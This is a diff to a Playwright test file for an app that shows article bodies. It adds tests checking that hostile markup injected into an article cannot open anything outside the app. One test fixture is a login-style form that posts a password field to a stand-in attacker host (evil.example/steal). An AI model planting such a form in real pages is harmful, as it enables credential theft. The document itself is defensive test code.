@@ -260,7 +260,7 @@ test.describe('body links', () => {
     await expect(page).toHaveURL(/content\.html/);
   });
 
-  test('an unsupported link asks first: "Não" stays, "Sim" opens the site', async ({
+  test('an unsupported link asks first: "Não" stays, "Sim" opens the site in the system browser', async ({
     page,
     site,
     device,
@@ -273,9 +273,38 @@ test.describe('body links', () => {
       'Esta ação não tem suporte no aplicativo, você gostaria de abrir em um navegador da rede?';
     expect(asked.args).toEqual([question, question, ['Sim', 'Não']]);
     await expect(page).toHaveURL(/content\.html/);
+    expect(await device.calls('openExternal')).toEqual([]);
     await page.locator('#l-quiz').click();
-    await page.waitForURL(`${site.address}/quizzes/teste.aspx`);
+    await expect
+      .poll(async () => (await device.calls('openExternal')).map((c) => c.args[0]))
+      .toEqual([`${site.address}/quizzes/teste.aspx`]);
+    await expect(page).toHaveURL(/content\.html/);
   });
+});
+
+test.describe('site markup in the body', () => {
+  const HOSTILE: [string, string][] = [
+    [
+      'a call link marked as already opening outside',
+      '<a id="x" href="tel:+5511999999999" data-link="external">ligue</a>',
+    ],
+    [
+      'a form posting elsewhere',
+      '<form id="x" action="https://evil.example/steal" method="post"><input name="senha"><button id="send">Entrar</button></form><a id="x" href="#">x</a>',
+    ],
+  ];
+  for (const [name, markup] of HOSTILE) {
+    test(`${name} opens nothing outside the app`, async ({ page, site, device }) => {
+      await openArticle(page, site, device, { changes: { Body: markup }, config: { confirmAnswers: [2] } });
+      await expect(page.locator('.article-body form, .article-body input, .article-body button')).toHaveCount(
+        0,
+      );
+      await page.locator('.article-body #x').first().click();
+      await page.waitForTimeout(200);
+      expect(await device.calls('openExternal')).toEqual([]);
+      await expect(page).toHaveURL(/content\.html/);
+    });
+  }
 });
 
 test.describe('font size', () => {
